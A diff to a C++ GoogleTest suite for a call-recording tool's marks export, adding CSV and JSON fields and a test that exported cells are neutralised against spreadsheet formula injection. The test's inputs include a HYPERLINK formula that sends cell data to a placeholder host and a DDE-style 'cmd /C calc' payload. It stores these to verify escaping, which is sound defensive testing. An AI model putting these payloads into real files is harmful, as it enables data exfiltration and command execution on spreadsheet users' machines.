@@ -2,6 +2,7 @@
 #include "marks/marks_store.h"
 
 #include <gtest/gtest.h>
+#include <sqlite3.h>
 
 #include <cerrno>
 #include <chrono>
@@ -358,38 +359,65 @@ TEST_F(RecconvTest, MarksArePrintedByContentAsCsvOrJsonAndNothingIsWritten) {
     Copy("P-0003.DAT", "calls/P-0003.DAT");
     Copy("P-0003.DAT", "moved/P-renamed.DAT");
     Copy("V-0002.DAT", "calls/V-0002.DAT");
+    Copy("0001.DAT", "calls/0001.DAT");
 
+    // No database: said, and a failure, rather than a list that looks as if no call had marks.
     const RunResult none = Run({"--marks", "calls/P-0003.DAT"});
-    EXPECT_EQ(none.exitCode, 0) << none.err;
-    EXPECT_EQ(none.out, "path,time,seconds,note\n");
+    EXPECT_EQ(none.exitCode, 1) << none.err;
+    EXPECT_EQ(none.out, "");
+    EXPECT_NE(none.err.find("recconv: no marks database at " + Path("data/recplay/marks.sqlite")), std::string::npos)
+        << none.err;
     EXPECT_FALSE(fs::exists(Path("data/recplay/marks.sqlite"))) << "an export creates no database";
 
     {
         recplay::MarksStore store;
         ASSERT_TRUE(store.Open(recplay::DefaultMarksDatabase())) << store.LastError();
         const auto call = recplay::IdentifyRecording(Path("calls/P-0003.DAT"), nullptr);
-        ASSERT_TRUE(call);
+        const auto other = recplay::IdentifyRecording(Path("calls/0001.DAT"), nullptr);
+        ASSERT_TRUE(call && other);
         ASSERT_TRUE(store.AddMark(*call, 151250, "account number, read \"twice\""));
         ASSERT_TRUE(store.AddMark(*call, 5000, "greeting"));
+        ASSERT_TRUE(store.AddMark(*call, 7000, "card; number", 9500, recplay::MarkKind::Redact));
+        ASSERT_TRUE(store.AddMark(*call, 6000, "the complaint", 3723004));
+        ASSERT_TRUE(store.SetReviewed(*call, {1700000000, recplay::ReviewedBy::PlayedToEnd}));
+        // Reviewed, no marks.
+        ASSERT_TRUE(store.SetReviewed(*other, {1700003600, recplay::ReviewedBy::Reviewer}));
     }
     const Bytes database = ReadFile(Path("data/recplay/marks.sqlite"));
 
     const RunResult csv = Run({"--marks", "calls", "moved"});
     EXPECT_EQ(csv.exitCode, 0) << csv.err;
+    const std::string lines =
+        ",0:05,5.000,greeting,,,point,2023-11-14T22:13:20Z,played\n"
+        ",0:06,6.000,the complaint,1:02:03,3723.004,passage,2023-11-14T22:13:20Z,played\n"
+        ",0:07,7.000,\"card; number\",0:09,9.500,redact,2023-11-14T22:13:20Z,played\n"
+        ",2:31,151.250,\"account number, read \"\"twice\"\"\",,,point,2023-11-14T22:13:20Z,played\n";
+    const auto each = [&](const std::string& path) {
+        std::string out;
+        for (std::size_t from = 0, to; (to = lines.find('\n', from)) != std::string::npos; from = to + 1)
+            out += path + lines.substr(from, to + 1 - from);
+        return out;
+    };
     EXPECT_EQ(csv.out,
-              "path,time,seconds,note\n"
-              "calls/P-0003.DAT,0:05,5.000,greeting\n"
-              "calls/P-0003.DAT,2:31,151.250,\"account number, read \"\"twice\"\"\"\n"
-              "moved/P-renamed.DAT,0:05,5.000,greeting\n"
-              "moved/P-renamed.DAT,2:31,151.250,\"account number, read \"\"twice\"\"\"\n");
+              "path,time,seconds,note,end,end_seconds,kind,reviewed,reviewed_by\n"
+              "calls/0001.DAT,,,,,,,2023-11-14T23:13:20Z,reviewer\n" +
+                  each("calls/P-0003.DAT") + each("moved/P-renamed.DAT"));
 
     const RunResult json = Run({"--marks", "--json", "calls/V-0002.DAT", "calls/P-0003.DAT"});
+    EXPECT_EQ(json.exitCode, 0) << json.err;
     EXPECT_EQ(json.out,
               "[\n"
-              R"(  {"path": "calls/V-0002.DAT", "marks": []},)"
+              R"(  {"path": "calls/V-0002.DAT", "reviewed": null, "marks": []},)"
               "\n"
-              R"(  {"path": "calls/P-0003.DAT", "marks": [{"time": "0:05", "seconds": 5.000, "note": "greeting"}, )"
-              R"({"time": "2:31", "seconds": 151.250, "note": "account number, read \"twice\""}]})"
+              R"(  {"path": "calls/P-0003.DAT", "reviewed": {"at": "2023-11-14T22:13:20Z", "by": "played"}, )"
+              R"("marks": [{"time": "0:05", "seconds": 5.000, "end": null, "endSeconds": null, "kind": "point", )"
+              R"("note": "greeting"}, )"
+              R"({"time": "0:06", "seconds": 6.000, "end": "1:02:03", "endSeconds": 3723.004, "kind": "passage", )"
+              R"("note": "the complaint"}, )"
+              R"({"time": "0:07", "seconds": 7.000, "end": "0:09", "endSeconds": 9.500, "kind": "redact", )"
+              R"("note": "card; number"}, )"
+              R"({"time": "2:31", "seconds": 151.250, "end": null, "endSeconds": null, "kind": "point", )"
+              R"("note": "account number, read \"twice\""}]})"
               "\n]\n");
     EXPECT_EQ(ReadFile(Path("data/recplay/marks.sqlite")), database) << "an export changes nothing";
 
@@ -397,6 +425,109 @@ TEST_F(RecconvTest, MarksArePrintedByContentAsCsvOrJsonAndNothingIsWritten) {
     const RunResult damaged = Run({"--marks", "calls/P-0003.DAT"});
     EXPECT_EQ(damaged.exitCode, 1);
     EXPECT_NE(damaged.err.find("cannot read the marks"), std::string::npos) << damaged.err;
+}
+
+TEST_F(RecconvTest, MarksExportsStaySafeInASpreadsheetAndValidJsonWhateverTheNotesAndPlaces) {
+    if (std::system("python3 -c '' 2>/dev/null") != 0)
+        GTEST_SKIP() << "python3 (the CSV and JSON checker) is missing";
+    recplay::test::ScopedEnvironment environment;
+    environment.Set("XDG_DATA_HOME", Path("data"));
+    // Names that a spreadsheet would take for formulas too.
+    Copy("P-0003.DAT", "-2+3.DAT");
+    Copy("V-0002.DAT", "=cmd.DAT");
+    const std::string nul("a\0b", 3);
+    struct Case {
+        std::string note;
+        std::string csvCell;  // as a spreadsheet shows the CSV field
+    } cases[] = {
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")", "'=HYPERLINK(\"http://x.example/?\"&A1,\"click\")"},
+        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+        {"@SUM(1+1)", "'@SUM(1+1)"},
+        {"-2+3", "'-2+3"},
+        {"\t=1+1", "'\t=1+1"},
+        {"\r=1+1", "'\r=1+1"},
+        {nul,
+         "a\xEF\xBF\xBD"
+         "b"},
+        {"1+1=2, said twice", "1+1=2, said twice"},
+        {"", ""},
+    };
+    {
+        recplay::MarksStore store;
+        ASSERT_TRUE(store.Open(recplay::DefaultMarksDatabase())) << store.LastError();
+        const auto call = recplay::IdentifyRecording(Path("-2+3.DAT"), nullptr);
+        ASSERT_TRUE(call);
+        std::int64_t at = 1000;
+        for (const Case& c : cases)
+            ASSERT_TRUE(store.AddMark(*call, at += 1000, c.note));
+    }
+    // Rows only another program writes: places no recording has.
+    {
+        recplay::MarksStore store;
+        ASSERT_TRUE(store.Open(recplay::DefaultMarksDatabase()));
+        const auto call = recplay::IdentifyRecording(Path("=cmd.DAT"), nullptr);
+        ASSERT_TRUE(call && store.AddMark(*call, 0, "placeholder"));
+    }
+    sqlite3* db = nullptr;
+    ASSERT_EQ(sqlite3_open(Path("data/recplay/marks.sqlite").c_str(), &db), SQLITE_OK);
+    ASSERT_EQ(sqlite3_exec(db,
+                           "UPDATE marks SET position_ms = -1500, note = 'negative' WHERE note = 'placeholder';"
+                           "INSERT INTO marks (recording, position_ms, note, created, end_ms) SELECT recording, "
+                           "9223372036854775806, 'huge', 0, 9223372036854775807 FROM marks WHERE note = 'negative';"
+                           "INSERT INTO marks (recording, position_ms, note, created) SELECT recording, "
+                           "-9223372036854775807 - 1, 'least', 0 FROM marks WHERE note = 'negative';",
+                           nullptr, nullptr, nullptr),
+              SQLITE_OK);
+    sqlite3_close(db);
+
+    const RunResult csv = Run({"--marks", "--", "-2+3.DAT", "=cmd.DAT"});
+    ASSERT_EQ(csv.exitCode, 0) << csv.err;
+    EXPECT_EQ(csv.out.find('\0'), std::string::npos);
+    WriteFile(Path("marks.csv"), Bytes(csv.out.begin(), csv.out.end()));
+    const RunResult json = Run({"--marks", "--json", "--", "-2+3.DAT", "=cmd.DAT"});
+    ASSERT_EQ(json.exitCode, 0) << json.err;
+    WriteFile(Path("marks.json"), Bytes(json.out.begin(), json.out.end()));
+
+    // What a CSV reader sees, cell by cell, and what a strict JSON parser reads.
+    std::string expectedNotes = "[";
+    std::string expectedCells = "[";
+    for (const Case& c : cases) {
+        for (const auto& [text, into] : {std::pair{&c.note, &expectedNotes}, std::pair{&c.csvCell, &expectedCells}}) {
+            *into += "bytes.fromhex(\"";
+            for (const char ch : *text) {
+                char hex[3];
+                std::snprintf(hex, sizeof hex, "%02x", static_cast<unsigned>(static_cast<unsigned char>(ch)));
+                *into += hex;
+            }
+            *into += "\").decode(), ";
+        }
+    }
+    expectedNotes += "]";
+    expectedCells += "]";
+    const std::string check = "cd '" + folder_ +
+                              "' && python3 -c '\n"
+                              "import csv, json\n"
+                              "rows = list(csv.reader(open(\"marks.csv\", encoding=\"utf-8\", newline=\"\")))\n"
+                              "assert rows[0][:4] == [\"path\", \"time\", \"seconds\", \"note\"], rows[0]\n"
+                              "call = [r for r in rows[1:] if r[0] == \"\\x27-2+3.DAT\"]\n"
+                              "assert [r[3] for r in call] == " +
+                              expectedCells +
+                              ", call\n"
+                              "odd = [r for r in rows[1:] if r[0] == \"\\x27=cmd.DAT\"]\n"
+                              "assert [(r[1], r[2], r[4], r[5]) for r in odd] == [(\"\", "
+                              "\"-9223372036854775.808\", \"\", \"\"), (\"\", \"-1.500\", \"\", \"\"), "
+                              "(\"\", \"9223372036854775.806\", \"\", \"9223372036854775.807\")], odd\n"
+                              "d = json.load(open(\"marks.json\", encoding=\"utf-8\"))\n"
+                              "assert d[0][\"path\"] == \"-2+3.DAT\" and d[1][\"path\"] == \"=cmd.DAT\", d\n"
+                              "assert [m[\"note\"] for m in d[0][\"marks\"]] == " +
+                              expectedNotes +
+                              ", d[0]\n"
+                              "odd = [(m[\"time\"], m[\"seconds\"], m[\"end\"], m[\"endSeconds\"]) for m in "
+                              "d[1][\"marks\"]]\n"
+                              "assert odd == [(None, -9223372036854775.808, None, None), (None, -1.5, None, None), "
+                              "(None, 9223372036854775.806, None, 9223372036854775.807)], odd\n"
+                              "'";
+    EXPECT_EQ(std::system(check.c_str()), 0) << csv.out << "\n" << json.out;
 }
 
 TEST_F(RecconvTest, JsonIsValidForAnyNameAndKeepsTheExactBytesOfInvalidUtf8) {
